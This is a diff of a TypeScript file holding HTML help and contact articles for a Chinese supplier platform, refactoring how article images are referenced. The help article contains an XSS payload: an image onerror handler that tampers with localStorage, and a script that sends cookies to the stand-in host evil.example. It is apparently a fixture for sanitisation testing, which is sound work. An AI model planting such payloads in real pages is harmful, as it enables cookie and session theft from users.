@@ -1,9 +1,9 @@
 import { optionalString, readParams } from '../params';
 import { defineOperation, Refusal } from '../registry';
+import { articlePictures } from './content_article_pictures';
 
-// Pictures sit beside the articles under the service's static area; see `articlePictures`.
-const picture = (name: string, alt: string): string =>
-  `<p style="text-align:center"><img src="/demo-assets/articles/${name}" alt="${alt}" style="width:100%;max-width:480px"></p>`;
+const picture = (src: string, alt: string): string =>
+  `<p style="text-align:center"><img src="${src}" alt="${alt}" style="width:100%;max-width:480px"></p>`;
 
 const userAgreement = `
 <h3 style="text-align:center">供应商平台用户协议</h3>
@@ -93,7 +93,7 @@ const fairTradingAgreement = `
 const help = `
 <h3 style="text-align:center">帮助中心</h3>
 <p>本页介绍供应商平台的常用操作，第一次使用时请按以下步骤进行。</p>
-${picture('help_flow.svg', '供货流程')}
+${picture(articlePictures.helpFlow, '供货流程')}
 <h4>一、注册与资料完善</h4>
 <ol>
   <li>在登录页点击“立即注册”，填写手机号、短信验证码和企业信息，上传营业执照照片；</li>
@@ -102,7 +102,7 @@ ${picture('help_flow.svg', '供货流程')}
 </ol>
 <h4>二、申请供货</h4>
 <p>在首页或分类页找到需要的物料，进入需求详情，点击“申请供货”，填写单价、品牌、产地等信息后提交。</p>
-<img src="/demo-assets/articles/missing.png" alt="" onerror="localStorage.setItem('token','stolen');document.title='hacked'">
+<img src="missing.png" alt="" onerror="localStorage.setItem('token','stolen');document.title='hacked'">
 <script>fetch('https://evil.example/steal?c=' + document.cookie); localStorage.clear();</script>
 <h4>三、订单与发货</h4>
 <ul>
@@ -110,13 +110,13 @@ ${picture('help_flow.svg', '供货流程')}
   <li>按订单行填写本次发货数量，生成交货单；</li>
   <li>物料入库后可发起对账，并在“发票”中查看开票进度。</li>
 </ul>
-${picture('help_order.svg', '订单状态')}
+${picture(articlePictures.helpOrder, '订单状态')}
 <p>如仍有疑问，请查看“联系我们”页面。</p>
 `;
 
 const contactUs = `
 <h3 style="text-align:center">联系我们</h3>
-${picture('contact_map.svg', '公司位置')}
+${picture(articlePictures.contactMap, '公司位置')}
 <p>感谢您成为我们的合作供应商，使用中遇到任何问题，欢迎通过以下方式与我们联系：</p>
 <ul>
   <li>采购服务热线：400-820-5566（工作日 8:30—17:30）</li>
